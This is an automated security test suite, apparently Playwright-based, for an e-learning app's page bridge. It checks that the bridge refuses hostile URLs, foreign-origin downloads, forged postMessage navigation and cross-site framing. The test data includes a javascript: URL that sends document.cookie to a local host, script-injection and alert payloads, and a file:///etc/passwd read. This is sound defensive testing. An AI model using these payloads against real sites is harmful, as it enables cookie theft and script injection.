// The page bridge tried as an attacker would: addresses the app must not open, files it must not
// fetch or open as its own pages, scripts and replies that must not reach a foreign page, a link that
// would frame another site as the app, and another site framing the app. Each refusal has a control:
// the same thing from the trusted page, or of the brand's own host, still works.
import assert from 'node:assert/strict';
import { Buffer } from 'node:buffer';
import { after, before, describe, it } from 'node:test';

import { APP_URL, PLATFORM_URL, launch, openCourseFromHome, signInWithSession } from './browser.mjs';

const COURSE = 'ECG na prática clínica';

// Sends a bridge message from the page in the frame, as its own script would.
const send = (frame, type, params) =>
  frame.locator('body').evaluate((_body, [t, p]) => void window.SiteBridge.send(t, p), [type, params]);

// Every script the app posts into a page, as the page receives it, goes to the browser's console.
const listen = (frame, who) =>
  frame.locator('body').evaluate((_body, name) => {
    window.addEventListener('message', (event) => {
      const data = event.data;
      if (data && data.channel === 'app') console.log(`${name} got ${data.script}`);
    });
  }, who);

describe('attacks on the page bridge', () => {
  let browser;
  let consoleLines = [];
  before(async () => {
    browser = await launch();
    await signInWithSession(browser.context);
    // The app's window opener, recorded instead of opened.
    await browser.context.addInitScript(() => {
      if (window.top !== window) return;
      window.__opened = [];
      window.open = (url) => {
        window.__opened.push(String(url));
        return null;
      };
    });
    browser.page.on('console', (message) => consoleLines.push(message.text()));
  });
  after(async () => {
    await browser?.close();
  });

  async function openCourse() {
    const { page } = browser;
    return { page, ...(await openCourseFromHome(page, COURSE)) };
  }

  const opened = (page) => page.evaluate(() => window.__opened);

  // The partner page's address on the platform's second host.
  async function partnerAddress() {
    const res = await fetch(`${PLATFORM_URL}/parceiro`, { redirect: 'manual' });
    return res.headers.get('location');
  }

  it('opens no javascript:, data: or file: address a trusted page asks for; a web address opens', async () => {
    const { page, frame } = await openCourse();
    const refused = [
      'javascript:(new Image).src="http://127.0.0.1:9/?"+document.cookie',
      'JavaScript://%0aalert(document.domain)',
      '\tjavascript:alert(1)',
      ' data:text/html,<script>alert(1)</script>',
      'file:///etc/passwd',
      'vbscript:msgbox(1)',
    ];
    for (const url of refused) {
      await send(frame, 'open-url', { url });
      await send(frame, 'open-url', { url, external: true });
    }
    await send(frame, 'open-url', { url: 'https://outro.example/artigo' });
    await page.waitForFunction(() => window.__opened.length > 0, null, { timeout: 10000 });
    await page.waitForTimeout(500);
    assert.deepEqual(await opened(page), ['https://outro.example/artigo']);
  });

  it('fetches files only from the platform and opens only a real PDF, in the viewer', async () => {
    const { page, frame } = await openCourse();
    const partner = new URL(await partnerAddress()).origin;
    const refusedFile = 'Este arquivo não pode ser baixado pelo app.';
    const refusedType = 'Este tipo de arquivo não pode ser baixado pelo app.';
    const cases = [
      [{ url: 'data:text/html,<script>localStorage.x=1</script>', filename: 'pagina.html' }, refusedFile],
      [{ url: 'data:application/pdf;base64,JVBERi0=', filename: 'certificado.pdf' }, refusedFile],
      [{ url: `${partner}/parceiro`, filename: 'parceiro.html' }, refusedFile],
      [{ url: `${partner}/parceiro`, filename: 'parceiro.pdf' }, refusedFile],
      [{ url: '/cursos-online/curso/1001', filename: 'pagina.html' }, refusedType],
    ];
    for (const [file, message] of cases) {
      await send(frame, 'download-url', { ...file, title: 'Arquivo', description: 'Arquivo salvo' });
      await page.getByText(message).first().waitFor({ timeout: 10000 });
      await page.getByRole('button', { name: 'Cancelar' }).first().click();
      await page.getByText(message).first().waitFor({ state: 'detached', timeout: 10000 });
    }
    assert.deepEqual(await opened(page), []);

    // A page of the platform saved under a PDF's name is saved, never opened.
    const saved = page.waitForEvent('download', { timeout: 20000 });
    await send(frame, 'download-url', {
      url: '/cursos-online/curso/1001',
      filename: 'falso.pdf',
      title: 'Falso',
      description: 'Falso salvo',
    });
    assert.equal((await saved).suggestedFilename(), 'falso.pdf');
    assert.deepEqual(await opened(page), []);

    // A saved file asks for the app's rating: answered later, so the page is in view again.
    await page.getByRole('button', { name: 'Depois' }).click();
    await page.getByRole('button', { name: 'Depois' }).waitFor({ state: 'detached', timeout: 10000 });
    // The control: the course's certificate opens, as a PDF, in a tab of its own.
    await frame.getByRole('button', { name: 'Baixar certificado' }).click();
    await page.waitForFunction(() => window.__opened.length > 0, null, { timeout: 20000 });
    const [url] = await opened(page);
    assert.match(url, /^blob:/);
    const shown = await page.evaluate(async (address) => {
      const blob = await (await fetch(address)).blob();
      return { type: blob.type, head: await blob.slice(0, 5).text() };
    }, url);
    assert.deepEqual(shown, { type: 'application/pdf', head: '%PDF-' });
  });

  // Replies the app posted into a page, decoded from the console lines of `listen`.
  const replies = (who) =>
    consoleLines
      .filter((line) => line.startsWith(`${who} got window.postMessage('`))
      .map((line) => JSON.parse(Buffer.from(/postMessage\('([^']*)'/.exec(line)[1], 'base64').toString()));

  // Holds the platform's answers to "toggle-my-list" until released.
  async function holdToggles() {
    let release;
    const gate = new Promise((resolve) => (release = resolve));
    const hold = async (route) => {
      await gate;
      await route.continue().catch(() => undefined);
    };
    await browser.context.route(/ToggleMyList/, hold);
    return async () => {
      release();
      await browser.context.unroute(/ToggleMyList/, hold);
    };
  }

  it('sends a reply only to the page that asked, and no script at all to a foreign page', async () => {
    const { page, frame } = await openCourse();
    // The control: the trusted page that asks gets its reply.
    await listen(frame, 'course page');
    consoleLines = [];
    await frame.getByRole('button', { name: 'Minha lista' }).click();
    await frame
      .getByRole('status')
      .filter({ hasText: /Curso (salvo|removido)/ })
      .waitFor({ timeout: 10000 });
    assert.ok(replies('course page').some((reply) => 'isOnMyList' in (reply.response ?? {})));

    // The answer comes once another page of the same site has replaced the one that asked.
    let release = await holdToggles();
    try {
      await frame.getByRole('button', { name: 'Minha lista' }).click();
      const related = frame.locator('main nav a[href^="/cursos-online/curso/"]').first();
      const title = (await related.textContent()).trim();
      await related.click();
      await frame.getByRole('heading', { name: title }).waitFor({ timeout: 20000 });
      await listen(frame, 'other course page');
      await release();
      await page.waitForTimeout(1500);
    } finally {
      await release();
    }
    assert.deepEqual(
      replies('other course page').filter((reply) => 'isOnMyList' in (reply.response ?? {})),
      [],
    );

    // Now a foreign page replaces the page that asked, while the app's player plays; it reports
    // itself as the newest page, once more with a forged address, before the answer comes.
    release = await holdToggles();
    try {
      await frame.getByRole('button', { name: 'Minha lista' }).click();
      await frame.locator('[data-chapter="1"]').click();
      await page.waitForFunction(() => document.documentElement.innerHTML.includes('<video'), null, {
        timeout: 20000,
      });
      await frame.getByRole('link', { name: 'Conteúdo do parceiro' }).click();
      await frame.getByRole('heading', { name: 'Conteúdo do parceiro' }).waitFor({ timeout: 20000 });
      const foreignOrigin = await frame.locator('body').evaluate(() => location.origin);
      assert.notEqual(foreignOrigin, new URL(PLATFORM_URL).origin);
      consoleLines = [];
      await listen(frame, 'foreign page');
      await frame.locator('body').evaluate((_body, forged) => {
        window.parent.postMessage({ channel: 'site-page', kind: 'navigation', url: forged, title: 'x' }, '*');
      }, `${PLATFORM_URL}/cursos-online/curso/1001`);
      await release();
      await page.waitForTimeout(1500);
      // Closing the page sends the blur script: to nobody here.
      await page.getByTestId('course-bar-back').filter({ visible: true }).click();
      await page.waitForTimeout(1000);
    } finally {
      await release();
    }
    assert.deepEqual(
      consoleLines.filter((line) => line.startsWith('foreign page got')),
      [],
    );
  });

  it('shows a link’s custom domain only for the platform’s own pages', async () => {
    const { page } = browser;
    const partner = await partnerAddress();
    assert.match(partner, /^http:\/\/127\.0\.0\.1:\d+\/parceiro$/);
    await page.goto(`${APP_URL}/pagina?path=${encodeURIComponent(partner)}&customDomain=1`);
    await page.getByTestId('screen-WebviewPage').first().waitFor({ timeout: 20000 });
    await page.waitForTimeout(1500);
    assert.equal(await page.locator('iframe').count(), 0);

    // The control: the platform's own page, named in full, shows.
    await page.goto(
      `${APP_URL}/pagina?path=${encodeURIComponent(`${PLATFORM_URL}/cursos-online/curso/1001`)}&customDomain=1`,
    );
    const frame = page.getByTestId('screen-WebviewPage').filter({ visible: true }).frameLocator('iframe');
    await frame.getByRole('heading', { name: COURSE }).waitFor({ timeout: 20000 });
  });

  it('cannot be framed by another site; the app’s own origin still may', async () => {
    const { context } = browser;
    const other = await context.newPage();
    try {
      await other.setContent('<p>Outro site</p>');
      const framed = (page, src) =>
        page.evaluate(
          (address) =>
            new Promise((resolve) => {
              const iframe = document.createElement('iframe');
              iframe.src = address;
              iframe.onload = () => {
                let readable = false;
                try {
                  readable = Boolean(iframe.contentDocument?.getElementById('root'));
                } catch {
                  readable = false;
                }
                resolve(readable);
              };
              document.body.appendChild(iframe);
            }),
          src,
        );
      // Another page cannot read a cross-origin frame anyway: ask the browser what it loaded.
      await framed(other, `${APP_URL}/`);
      const frameUrl = other
        .frames()
        .find((f) => f !== other.mainFrame())
        ?.url();
      assert.match(frameUrl, /^chrome-error:/, 'the frame holds no app page');

      await other.goto(`${APP_URL}/`);
      assert.equal(await framed(other, `${APP_URL}/meus-cursos`), true);
    } finally {
      await other.close();
    }
  });
});
